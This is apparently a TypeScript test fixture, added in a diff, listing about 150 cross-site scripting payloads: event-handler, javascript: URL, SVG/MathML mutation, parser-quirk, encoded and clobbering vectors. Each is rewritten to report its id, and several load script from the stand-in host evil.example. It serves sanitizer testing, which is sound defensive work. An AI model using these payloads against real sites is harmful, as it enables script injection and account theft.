@@ -1,0 +1,167 @@
+// Script-injection vectors from the public lists of such payloads (event handlers, `javascript:` addresses, SVG and
+// MathML tricks, broken nesting, encoded forms, parser confusions). `PWN` marks where a payload runs code: each one
+// is made into a call of `top.__pwned(n)`, so a test page can tell which payload ran. Payloads that would reach out
+// name the host `evil.example`, so a test can watch for any request to it.
+
+export const EVIL_HOST = 'evil.example';
+
+const TEMPLATES: string[] = [
+  // Plain script elements and their variants.
+  '<script>PWN</script>',
+  '<SCRIPT>PWN</SCRIPT>',
+  '<script type="text/javascript">PWN</script>',
+  '<script src="//evil.example/x.js"></script>',
+  '<script>/*</script><script>PWN//*/</script>',
+  '<scr<script>ipt>PWN</scr</script>ipt>',
+  '<script\x20type="text/javascript">PWN;</script>',
+  '<script/xss src="//evil.example/x.js"></script>',
+  '<<script>PWN//<</script>',
+  '<script>PWN</script x>',
+  // Event handlers on ordinary elements.
+  '<img src=x onerror=PWN>',
+  '<img src="x" onerror="PWN">',
+  '<IMG SRC=x ONERROR=PWN>',
+  '<img src=x onerror="javascript:PWN">',
+  '<img/src=x/onerror=PWN>',
+  '<img src=x:x onerror=PWN//',
+  '<img src onerror=PWN>',
+  '<image src=x onerror=PWN>',
+  '<body onload=PWN>',
+  '<body onpageshow=PWN>',
+  '<svg onload=PWN>',
+  '<svg/onload=PWN>',
+  '<div onmouseover="PWN">survol</div>',
+  '<div onpointerenter=PWN style="position:fixed;inset:0">x</div>',
+  '<a onfocus=PWN autofocus href=#>x</a>',
+  '<input autofocus onfocus=PWN>',
+  '<select autofocus onfocus=PWN></select>',
+  '<textarea autofocus onfocus=PWN></textarea>',
+  '<keygen autofocus onfocus=PWN>',
+  '<details open ontoggle=PWN>',
+  '<video><source onerror=PWN></video>',
+  '<audio src=x onerror=PWN>',
+  '<video src=x onerror=PWN>',
+  '<marquee onstart=PWN>x</marquee>',
+  '<iframe onload=PWN></iframe>',
+  '<object data=x onerror=PWN></object>',
+  '<embed src=x onerror=PWN>',
+  '<style onload=PWN></style>',
+  '<link rel=stylesheet href=x onerror=PWN>',
+  '<form><button formaction=javascript:PWN>x</button></form>',
+  '<isindex type=image src=1 onerror=PWN>',
+  '<table background="javascript:PWN"></table>',
+  '<div style="width:expression(PWN)">x</div>',
+  '<p onclick=PWN>clic</p>',
+  '<img src=x onerror=&#80;WN>',
+  '<svg><animate onbegin=PWN attributeName=x dur=1s>',
+  '<svg><set onbegin=PWN attributename=x to=1>',
+  '<body onhashchange=PWN><a href=#x>x</a>',
+  '<img src=1 onload=PWN onerror=PWN>',
+  '<picture><source srcset=x onerror=PWN><img src=x></picture>',
+  // javascript: and data: addresses.
+  '<a href="javascript:PWN">clic</a>',
+  '<a href="JaVaScRiPt:PWN">clic</a>',
+  '<a href=" javascript:PWN">clic</a>',
+  '<a href="javascript&colon;PWN">clic</a>',
+  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;PWN">clic</a>',
+  '<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;PWN">clic</a>',
+  '<a href="jav&#x09;ascript:PWN">clic</a>',
+  '<a href="jav&#x0A;ascript:PWN">clic</a>',
+  '<a href="java\x00script:PWN">clic</a>',
+  '<a href="data:text/html;base64,B64">clic</a>',
+  '<a href="vbscript:msgbox(1)">clic</a>',
+  '<iframe src="javascript:PWN"></iframe>',
+  '<iframe src="data:text/html,<script>PWN</script>"></iframe>',
+  '<iframe srcdoc="<script>PWN</script>"></iframe>',
+  '<object data="javascript:PWN"></object>',
+  '<object data="data:text/html;base64,B64"></object>',
+  '<embed src="javascript:PWN">',
+  '<embed src="data:text/html;base64,B64">',
+  '<form action="javascript:PWN"><input type=submit></form>',
+  '<meta http-equiv="refresh" content="0;url=javascript:PWN">',
+  '<meta http-equiv="refresh" content="0;url=//evil.example/">',
+  '<base href="//evil.example/">',
+  '<base href="javascript:PWN//">',
+  '<link rel="import" href="//evil.example/x.html">',
+  '<img src="javascript:PWN">',
+  '<img dynsrc="javascript:PWN">',
+  '<bgsound src="javascript:PWN">',
+  '<math><a xlink:href="javascript:PWN">clic</a></math>',
+  '<area href="javascript:PWN">',
+  '<button formaction="javascript:PWN">x</button>',
+  // SVG tricks.
+  '<svg><script>PWN</script></svg>',
+  '<svg><script href="data:,PWN"/></svg>',
+  '<svg><script xlink:href="data:,PWN"></script></svg>',
+  '<svg><a xlink:href="javascript:PWN"><text x=20 y=20>x</text></a></svg>',
+  '<svg><use href="data:image/svg+xml,<svg id=x xmlns=%22http://www.w3.org/2000/svg%22><image href=1 onerror=PWN /></svg>#x"/></svg>',
+  '<svg><foreignObject><img src=x onerror=PWN></foreignObject></svg>',
+  '<svg><style><img src=x onerror=PWN></style></svg>',
+  '<svg><title><img src=x onerror=PWN></title></svg>',
+  '<svg><desc><![CDATA[</desc><script>PWN</script>]]></svg>',
+  '<svg><animate xlink:href=#x attributeName=href values=javascript:PWN /><a id=x><text x=20 y=20>x</text></a></svg>',
+  '<svg><handler xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load">PWN</handler></svg>',
+  // MathML and namespace confusion (the mutation-based vectors).
+  '<math><mtext><table><mglyph><style><img src=x onerror=PWN></style></mglyph></table></mtext></math>',
+  '<math><mi xlink:href="javascript:PWN">x</mi></math>',
+  '<math><maction actiontype="statusline" xlink:href="javascript:PWN">x</maction></math>',
+  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=PWN>',
+  '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=PWN>"></style></h1>',
+  '<svg></p><style><a id="</style><img src=1 onerror=PWN>">',
+  '<svg><p><style><img src=x onerror=PWN></style></p></svg>',
+  // Broken nesting, comments and parser quirks.
+  '<!--<img src="--><img src=x onerror=PWN//">',
+  '<![CDATA[><img src=x onerror=PWN>]]>',
+  '<noscript><p title="</noscript><img src=x onerror=PWN>">',
+  '<title><img src=x onerror=PWN></title>',
+  '<textarea><img src=x onerror=PWN></textarea>',
+  '<xmp><img src=x onerror=PWN></xmp>',
+  '<noembed><img src=x onerror=PWN></noembed>',
+  '<template><img src=x onerror=PWN></template>',
+  '<a href="x" title="<img src=x onerror=PWN>">clic</a>',
+  '"><img src=x onerror=PWN>',
+  "'><img src=x onerror=PWN>",
+  '</p></div></li><img src=x onerror=PWN>',
+  '<img """><script>PWN</script>">',
+  '<img src=`x` onerror=PWN>',
+  '<div id="x"><img src=x onerror=PWN></div',
+  '<table><tr><td><img src=x onerror=PWN></td></tr>',
+  '<select><option><img src=x onerror=PWN></option></select>',
+  '<frameset onload=PWN>',
+  '<iframe/src="javascript:PWN">',
+  // Encoded and escaped forms that must stay text.
+  '&lt;img src=x onerror=PWN&gt;',
+  '%3Cscript%3EPWN%3C%2Fscript%3E',
+  '\\u003cimg src=x onerror=PWN\\u003e',
+  '<img src=x onerror="&#x50;WN">',
+  '<img src=x onerror="\\u0050WN">',
+  '＜script＞PWN＜/script＞',
+  '<scr\x00ipt>PWN</scr\x00ipt>',
+  '<img src=x onerror=eval(atob("B64JS"))>',
+  '${PWN}',
+  '{{constructor.constructor("PWN")()}}',
+  // Clobbering and style-based attacks.
+  '<form id="zeloDevice"><input name="openLink"></form>',
+  '<img name="getElementById" src=x>',
+  '<a id="__pwned" href="javascript:PWN">x</a>',
+  '<style>@import "//evil.example/x.css";</style>',
+  '<div style="background:url(//evil.example/x.png)">x</div>',
+  '<link rel=stylesheet href="//evil.example/x.css">',
+  '<svg><image href="//evil.example/x.svg" onload=PWN /></svg>',
+  '<input type="image" src="//evil.example/x.png" onerror=PWN>',
+];
+
+export interface Payload {
+  id: number;
+  text: string;
+}
+
+/** Every payload, with `PWN` made into a call that reports its id. */
+export function payloads(): Payload[] {
+  return TEMPLATES.map((t, id) => {
+    const call = `top.__pwned(${id})`;
+    const b64 = Buffer.from(`<script>${call}</script>`).toString('base64');
+    const b64js = Buffer.from(call).toString('base64');
+    return { id, text: t.replaceAll('B64JS', b64js).replaceAll('B64', b64).replaceAll('PWN', call) };
+  });
+}
